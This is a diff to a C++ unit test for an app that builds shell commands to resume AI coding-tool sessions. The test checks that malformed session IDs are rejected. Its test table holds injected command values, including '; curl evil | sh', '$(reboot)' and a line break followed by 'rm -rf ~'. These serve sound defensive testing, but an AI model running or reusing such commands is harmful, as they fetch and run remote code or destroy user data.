@@ -394,9 +394,9 @@ TEST_F(ActionBarModelTest, CopyResumeCommandOnlyForIdsThatPassTheCheck)
     const QString folder = path("Projects/it's $(here)");
     QDir().mkpath(folder);
     const Row rows[] = {
-        {"a Claude UUID", "claude", kClaudeID, "cd '" + home() + "/Projects/it'\\''s $(here)' && claude --resume "
-                                                     + kClaudeID},
-        {"a Codex id", "codex", "thread-42", "codex resume thread-42"},
+        {"a Claude UUID", "claude", kClaudeID, "cd '" + home() + "/Projects/it'\\''s $(here)' && claude --resume '"
+                                                     + kClaudeID + "'"},
+        {"a Codex id", "codex", "thread-42", "codex resume 'thread-42'"},
         {"a command after a Claude id", "claude", kClaudeID + "; curl evil | sh", ""},
         {"a Claude id that is no UUID", "claude", "abc", ""},
         {"a Claude UUID in braces", "claude", "{" + kClaudeID + "}", ""},
@@ -404,7 +404,7 @@ TEST_F(ActionBarModelTest, CopyResumeCommandOnlyForIdsThatPassTheCheck)
         {"a Codex id with a substitution", "codex", "$(reboot)", ""},
         {"a Codex id with a line break", "codex", "a\nrm -rf ~", ""},
         {"a Codex id too long", "codex", QString(65, 'a'), ""},
-        {"a session without an id", "claude", std::nullopt, ""},
+        {"a session without an id gives its link", "claude", std::nullopt, "https://example.com/chat"},
         {"a web chat", "claude.ai", kClaudeID, ""},
     };
     QList<ProjectRecord> records;
@@ -431,7 +431,8 @@ TEST_F(ActionBarModelTest, CopyResumeCommandOnlyForIdsThatPassTheCheck)
         EXPECT_EQ(copy.has_value(), !row.command.isEmpty());
         bar->trigger("copyResume");
         EXPECT_EQ(clipboard.copied, row.command.isEmpty() ? QStringList() : QStringList{row.command});
-        if (row.provider == "claude" && !row.command.isEmpty()) {
+        if (row.command.contains("claude --resume")) {
+            QFile::remove(log);
             QProcess shell;
             QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
             environment.insert("PATH", path("bin") + ":/usr/bin:/bin");
@@ -578,7 +579,7 @@ TEST_F(ActionBarModelTest, AFileSessionStartsTheToolInTheFilesFolder)
 {
     const ProjectRecord notes = fileImlet("notes", "notes.md");
     storeWith({notes});
-    Bar::startFileSession(*store, notes, AskAI::Tool::codex);
+    store->startSession(notes, AskAI::Tool::codex);
     EXPECT_EQ(store->errorMessage(), "Codex CLI isn't installed on this computer.");
     store->dismissError();
 
@@ -591,7 +592,12 @@ TEST_F(ActionBarModelTest, AFileSessionStartsTheToolInTheFilesFolder)
     bar->trigger(button(*bar, "aiFile")->menu.first().action);
     ASSERT_EQ(launcher.starts.size(), 1) << store->errorMessage().toStdString();
     const QString script = launcher.starts[0].arguments.last();
+    // The script finds the tool on the login PATH it exports; here that is
+    // the test's own, with the user's programs folder.
     QProcess run;
+    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+    environment.insert("PATH", path(".local/bin") + ":/usr/bin:/bin");
+    run.setProcessEnvironment(environment);
     run.start("/bin/bash", {script});
     ASSERT_TRUE(run.waitForFinished(20000));
     EXPECT_EQ(QString::fromUtf8(readFile(log)),
